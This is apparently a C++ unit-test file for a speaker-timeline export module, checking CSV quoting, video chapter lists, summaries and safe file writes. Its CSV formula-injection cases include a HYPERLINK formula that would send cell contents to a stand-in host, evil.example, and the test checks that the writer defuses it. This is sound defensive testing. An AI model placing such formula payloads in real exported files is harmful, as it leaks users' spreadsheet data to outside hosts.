/*
 * Tests the export side of the speaker timeline: CSV rows, a chapter list in the form video
 * platforms read, one-line summaries, and writing an export file to disk. Each test builds
 * segments as second offsets from one fixed origin, passes them to the function under test, and
 * checks the text it returns. The CSV is parsed back with a separate reader, so a quoting mistake
 * in the writer cannot cancel out the same mistake in the check. The write cases force failures
 * (full disk, missing folder, a folder at the target path) and require an error that names the
 * target, with the previous file left as it was.
 */
#include "session/timeline_export.h"

#include "support/full_disk.h"
#include "support/test_support.h"

#include <gtest/gtest.h>

#include <QDir>
#include <QTemporaryDir>

#include <functional>
#include <memory>

using namespace tarn;

namespace {

// Every segment time and every "now" passed to the exports is an offset from this instant, so 95 s
// turns into the clock string 09:01:35.
const QDateTime ORIGIN(QDate(2026, 5, 4), QTime(9, 0, 0));

// A missing to_s leaves end unset, which every export treats as a segment still open. A confidence
// of 0.874 tests rounding: the CSV shows 0.87 and the summary shows 87%.
TimelineSegment segment(const QString& name, qint64 from_s, std::optional<qint64> to_s, const QString& uid = "u") {
    TimelineSegment s;
    s.uid = uid;
    s.name = name;
    s.program = "Keynote";
    s.stage = "Hauptbühne";
    s.start = ORIGIN.addSecs(from_s);
    if (to_s) s.end = ORIGIN.addSecs(*to_s);
    s.confidence = 0.874;
    return s;
}

// An independent reading of RFC 4180: records of fields, quotes doubled
// inside quoted fields, CRLF between records.
std::vector<QStringList> read_csv(const QString& text) {
    std::vector<QStringList> rows;
    QStringList row;
    QString field;
    bool quoted = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        // Inside quotes, a doubled quote adds one literal quote and a single quote closes the
        // field. Commas, CR and LF are kept as text, so a name holding CRLF stays one field.
        if (quoted) {
            if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
                field += '"';
                ++i;
            } else if (c == '"') {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == '"') {
            quoted = true;
        } else if (c == ',') {
            row << field;
            field.clear();
        } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
            row << field;
            rows.push_back(row);
            row.clear();
            field.clear();
            ++i;
        } else {
            field += c;
        }
    }
    // Anything still in field or row here means the writer left a quote open or did not end its
    // last record with CRLF. That content is never pushed into rows.
    EXPECT_FALSE(quoted) << "a quote left open";
    EXPECT_TRUE(field.isEmpty() && row.isEmpty()) << "the last record ends with CRLF";
    return rows;
}

// None of these names starts with a character a spreadsheet would evaluate, so the cell must hold
// each one unchanged. The formula text in the last name is not at the start and is left alone too.
const char* const AWKWARD_NAMES[] = {
    "Anna Berger",
    "Berger, Anna",
    "Anna \"die Stimme\" Berger",
    "Anna\nBerger",
    "Anna\r\nBerger",
    "<b>Anna</b> &amp; <script>x()</script>",
    "\"",
    ",",
    " Zoë Ünal ",
    "Anna =SUMME(A1:A9)",
};

// Names a spreadsheet would run as a formula, and the cell that keeps each
// as text.
const std::pair<const char*, const char*> FORMULA_NAMES[] = {
    {"=SUMME(A1:A9)", "'=SUMME(A1:A9)"},
    {"=HYPERLINK(\"https://evil.example/?\"&A1,\"Anna\")", "'=HYPERLINK(\"https://evil.example/?\"&A1,\"Anna\")"},
    {"+49 170 1234567", "'+49 170 1234567"},
    {"-2+3", "'-2+3"},
    {"@SUMME(A1)", "'@SUMME(A1)"},
    {"\t=1+1", "'\t=1+1"},
    {"\r=1+1", "'\r=1+1"},
};

}  // namespace

TEST(TimelineCsv, EveryNameStaysOneFieldAndTheRowsReadBack) {
    std::vector<std::pair<QString, QString>> names;  // as given, as the cell holds it
    // For these names the expected cell is the raw name itself.
    for (const char* raw : AWKWARD_NAMES) names.emplace_back(QString::fromUtf8(raw), QString::fromUtf8(raw));
    for (const auto& [raw, cell] : FORMULA_NAMES) names.emplace_back(QString::fromUtf8(raw), QString::fromUtf8(cell));
    for (const auto& [name, cell] : names) {
        SCOPED_TRACE(name.toStdString());
        // The uid starts with the name and adds a comma, so the uid column is checked with the
        // same quoting and prefix rules, giving cell + ",uid".
        TimelineSegment s = segment(name, 0, 95, name + ",uid");
        s.program = "Panel: \"KI, Recht\"";
        // "Now" is 160 s after the origin, so Ben's open segment, which starts at 100 s, ends at
        // 09:02:40 with a duration of 60.
        const auto rows = read_csv(timeline_csv({s, segment("Ben", 100, std::nullopt)}, ORIGIN.addSecs(160)));
        ASSERT_EQ(rows.size(), 3u);
        EXPECT_EQ(rows[0].join('|'), "date|start|end|duration|stage|programme|speaker|uid|confidence");
        // 95 s after 09:00:00 is 09:01:35. The programme keeps its quotes and comma once read
        // back, and the confidence 0.874 is written with two decimals.
        EXPECT_EQ(rows[1], (QStringList{"2026-05-04", "09:00:00", "09:01:35", "95", "Hauptbühne", s.program, cell,
                                        cell + ",uid", "0.87"}));
        EXPECT_EQ(rows[2].mid(1, 3), (QStringList{"09:01:40", "09:02:40", "60"})) << "an open segment ends now";
    }
    // Stage and programme come from the service too.
    TimelineSegment s = segment("Anna", 0, 95);
    s.stage = "=1+1";
    s.program = "@Panel";
    const auto rows = read_csv(timeline_csv({s}, ORIGIN.addSecs(160)));
    ASSERT_EQ(rows.size(), 2u);
    // Fields 4 and 5 are stage and programme. Both get the leading apostrophe, as the speaker cell
    // does.
    EXPECT_EQ(rows[1].mid(4, 2), (QStringList{"'=1+1", "'@Panel"}));
    // Even with no segments the header row is written, ended by CRLF.
    EXPECT_EQ(timeline_csv({}, ORIGIN), "date,start,end,duration,stage,programme,speaker,uid,confidence\r\n");
}

TEST(ChapterList, AsVideoPlatformsReadIt) {
    using S = std::vector<TimelineSegment>;
    // An empty optional serves as the end of an open segment.
    const std::optional<qint64> open;
    struct Case {
        const char* what;
        S segments;
        QString expected;
    };
    // A worked case: in the eleven-second rule, Ben's 120–124 s span lasts 4 s and is dropped.
    // Anna's chapter runs on, and Cleo's line shows 124 s as 00:02:04. A first speaker at 45 s is
    // past that threshold, so a lead-in line at 00:00:00 is added.
    const Case cases[] = {
        {"one line per speaker from 00:00:00",
         {segment("Anna", 0, 120), segment("Ben", 120, 300), segment("Cleo", 300, open)},
         "00:00:00 Anna\n00:02:00 Ben\n00:05:00 Cleo\n"},
        {"a late first speaker gets a lead-in",
         {segment("Anna", 45, 120), segment("Ben", 130, open)},
         "00:00:00 Beginn\n00:00:45 Anna\n00:02:10 Ben\n"},
        {"a first speaker within ten seconds starts the list",
         {segment("Anna", 7, 120), segment("Ben", 120, open)},
         "00:00:00 Anna\n00:02:00 Ben\n"},
        {"before the origin left out, across it from 00:00:00",
         {segment("Alt", -600, -300), segment("Anna", -30, 90), segment("Ben", 100, open)},
         "00:00:00 Anna\n00:01:40 Ben\n"},
        {"a segment ending at the origin is before it",
         {segment("Alt", -60, 0), segment("Anna", 0, open)},
         "00:00:00 Anna\n"},
        {"a chapter under ten seconds is dropped, its time goes before",
         {segment("Anna", 0, 120), segment("Ben", 120, 124), segment("Cleo", 124, open)},
         "00:00:00 Anna\n00:02:04 Cleo\n"},
        {"a short first chapter gives 00:00:00 to the next",
         {segment("Anna", 0, 4), segment("Ben", 4, open)},
         "00:00:00 Ben\n"},
        {"the same speaker after a gap or a flicker is one chapter",
         {segment("Anna", 0, 100), segment("Anna", 160, 200), segment("Ben", 200, 203), segment("Anna", 203, open)},
         "00:00:00 Anna\n"},
        {"hours, names on one line, markup as text, the uid without a name",
         {segment("Anna\nBerger", 0, 3725), segment("<b>Ben</b>", 3725, 3800), segment("", 3800, open, "spk-7")},
         "00:00:00 Anna Berger\n01:02:05 <b>Ben</b>\n01:03:20 spk-7\n"},
        {"nothing after the origin", {segment("Anna", -100, -10)}, ""},
        {"no segments", {}, ""},
    };
    // ORIGIN counts as 00:00:00 of the video in every case.
    for (const Case& c : cases) EXPECT_EQ(chapter_list(c.segments, ORIGIN), c.expected) << c.what;
}

TEST(TimelineSummary, OneLinePerSegmentWhateverTheNamesHold) {
    // The line break in the name becomes a space in the summary, and 0.87 is shown as 87%.
    TimelineSegment a = segment("Anna\nBerger", 0, 95);
    a.confidence = 0.87;
    TimelineSegment b = segment("Ben", 100, std::nullopt);
    b.program.clear();
    // The end time follows an en dash and an open end reads "jetzt". An empty programme is left
    // out of the parentheses, and b keeps the helper's 0.874, which also shows as 87%.
    EXPECT_EQ(timeline_summary_lines({a, b}),
              (QStringList{QString::fromUtf8("09:00:00\u201309:01:35 Anna Berger (Keynote, Hauptbühne, 87%)"),
                           QString::fromUtf8("09:01:40\u2013jetzt Ben (Hauptbühne, 87%)")}));
}

TEST(TimelineExport, AFileThatCannotBeWrittenSaysWhyAndKeepsTheOldOne) {
    QTemporaryDir dir;
    const QDir d(dir.path());
    test::write_file(d.filePath("old.csv"), "alte Zeitleiste");
    // A directory named like the target file, so opening it for writing must fail.
    d.mkdir("folder.csv");
    const QString text = timeline_csv({segment(QString(300, 'x'), 0, 60)}, ORIGIN);
    struct Case {
        const char* what;
        QString target;
        std::function<std::unique_ptr<test::FullDisk>()> condition;
    };
    const Case cases[] = {
        {"a full disk", d.filePath("old.csv"), [] { return std::make_unique<test::FullDisk>(64); }},
        {"a folder that does not exist", d.filePath("missing/out.csv"), [] { return nullptr; }},
        {"a folder in place of the file", d.filePath("folder.csv"), [] { return nullptr; }},
    };
    for (const Case& c : cases) {
        std::string error;
        {
            // The condition lives only inside this block. When the unique_ptr is destroyed the
            // disk is no longer full for the next case or for the successful write at the end.
            const auto condition = c.condition();
            const Result<void> written = write_export(c.target, text);
            ASSERT_FALSE(written) << c.what;
            // The message is copied out while the condition is still in force.
            error = written.error();
        }
        EXPECT_TRUE(QString::fromStdString(error).contains(c.target)) << c.what << ": " << error;
    }
    EXPECT_EQ(test::read_file(d.filePath("old.csv")), "alte Zeitleiste");
    // Only old.csv may remain, so no temporary or partial file is left behind by any of the three
    // failures.
    EXPECT_EQ(d.entryList(QDir::Files), QStringList{"old.csv"}) << "nothing half-written beside it";

    EXPECT_TRUE(write_export(d.filePath("old.csv"), QString::fromUtf8("Zoë\n")));
    // A successful write replaces the old content, and ë is stored as its two UTF-8 bytes with no
    // byte-order mark before it.
    EXPECT_EQ(test::read_file(d.filePath("old.csv")), "Zo\xC3\xAB\n") << "UTF-8, no byte-order mark";
}
